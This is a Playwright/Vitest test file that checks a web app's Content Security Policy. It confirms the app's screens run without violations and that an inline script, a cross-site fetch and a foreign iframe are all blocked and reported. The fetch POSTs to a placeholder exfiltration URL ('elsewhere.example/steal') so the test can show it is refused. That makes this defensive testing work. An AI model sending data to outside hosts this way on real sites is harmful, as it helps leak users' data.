/*
 * Records what the browser reports as policy violations while a test uses the app, and compares
 * the record at the end. One test walks through several screens and expects an empty list; the
 * other breaks the policy in three ways and expects a report for each. `collectViolations` has to
 * run before the steps under test, because reports made earlier are not kept.
 */
import type { Page } from 'playwright-core';
import { describe, expect, test } from 'vitest';
import { openHome, openMenu, signIn } from './flows';
import { openApp } from './harness';

// The page's Content Security Policy: the app runs whole under it (no violation on its own
// screens, the player frame included), and what it does not allow is blocked.

declare global {
  interface Window {
    __violations?: string[];
  }
}

/** Starts collecting the policy's violations on every document the page loads from now on. */
async function collectViolations(page: Page): Promise<void> {
  // The script runs at the start of each new document, so the list begins empty again after every
  // full page load.
  await page.addInitScript(() => {
    window.__violations = [];
    document.addEventListener('securitypolicyviolation', (e) => window.__violations?.push(`${e.effectiveDirective} ${e.blockedURI}`));
  });
  // An init script doesn't touch the document that is already open; the reload puts the listener
  // in place before the app's own code runs.
  await page.reload();
}

const violations = (page: Page) => page.evaluate(() => window.__violations ?? []);

describe('the Content Security Policy', () => {
  test('is in the page, and the app runs under it without a violation', async () => {
    const { page } = await openApp();
    await collectViolations(page);
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    expect(policy).toContain("default-src 'self'");
    expect(policy).toContain("object-src 'none'");

    // Signed in, Home shows the live streams' card.
    await signIn(page, '9420034001');
    await page.getByTestId('live-streaming-card').waitFor();
    await page.getByRole('button', { name: 'Live Streaming' }).click();
    await page.getByText('Gold bangles 1', { exact: true }).click();
    await page.getByTitle('Live stream player').waitFor();
    await page.getByRole('button', { name: 'back' }).first().click();
    await page.getByRole('button', { name: 'back' }).first().click();
    await openMenu(page);
    await page.getByRole('button', { name: 'Settings' }).waitFor();
    expect(await violations(page)).toEqual([]);
  });

  test('blocks an inline script, a call to another site and a frame of another site', async () => {
    const { page } = await openApp();
    await collectViolations(page);
    await openHome(page);
    const outcome = await page.evaluate(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.__ran = true';
      // An inline script runs during `append` itself, so `__ran` would already be set when it is
      // read below.
      document.head.append(script);
      let fetched = true;
      try {
        // A refused connection and an unreachable host both reject here. That the policy was the
        // cause shows only in the 'connect-src' report expected further down.
        await fetch('https://elsewhere.example/steal', { method: 'POST', body: 'x' });
      } catch {
        fetched = false;
      }
      const frame = document.createElement('iframe');
      frame.src = 'https://elsewhere.example/';
      document.body.append(frame);
      return { ran: (window as unknown as { __ran?: boolean }).__ran === true, fetched };
    });
    expect(outcome).toEqual({ ran: false, fetched: false });
    // Reports arrive as events some time after the blocked action, hence the poll.
    // `arrayContaining` accepts them in any order and beside others.
    await expect.poll(() => violations(page)).toEqual(
      expect.arrayContaining(['script-src-elem inline', 'connect-src https://elsewhere.example/steal', 'frame-src https://elsewhere.example']),
    );
  });
});
